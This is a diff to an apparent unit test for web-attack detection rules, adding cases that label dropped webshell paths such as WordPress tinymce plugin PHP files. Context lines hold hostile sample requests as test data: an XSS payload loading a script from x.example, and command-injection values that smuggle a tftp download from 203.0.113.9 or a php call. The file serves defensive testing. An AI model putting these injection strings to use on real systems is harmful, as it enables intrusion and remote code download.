@@ -271,6 +271,12 @@ TEST(ExpressionRules, ShippedRulesNameTheInjectionClasses) {
       {"/shop/cart;jsessionid=A1B2C3?item=4", "-"},
       {"/nav.html?bad_bad_value'=1&period=current", "SQL_Injection_Attempt"},
       {"/hyst/visual/main.js?0.7%22", "-"},
+      // Scripts where a site keeps none: dropped webshells.
+      {"/.well-known/acme-challenge/doc.php", "Webshell_Access"},
+      {"/.well-known/security.txt", "-"},
+      {"/wp-includes/js/tinymce/plugins/charmap/api.php", "Webshell_Access"},
+      {"/wp-includes/js/tinymce/wp-tinymce.php?ver=4", "-"},
+      {"/wp-includes/js/sell.php7", "Webshell_Access"},
       {"/contact?body=509%22%20src=%22http://x.example/exploit509.js", "Cross_Site_Scripting_Attack"},
       {"/ping?host=x%60+%26%26+{tftp,-g,-r,x,203.0.113.9}", "Command_Injection_Attempt"},
       {"/ping?host=x;/usr/local/bin/php+-v", "Command_Injection_Attempt"},
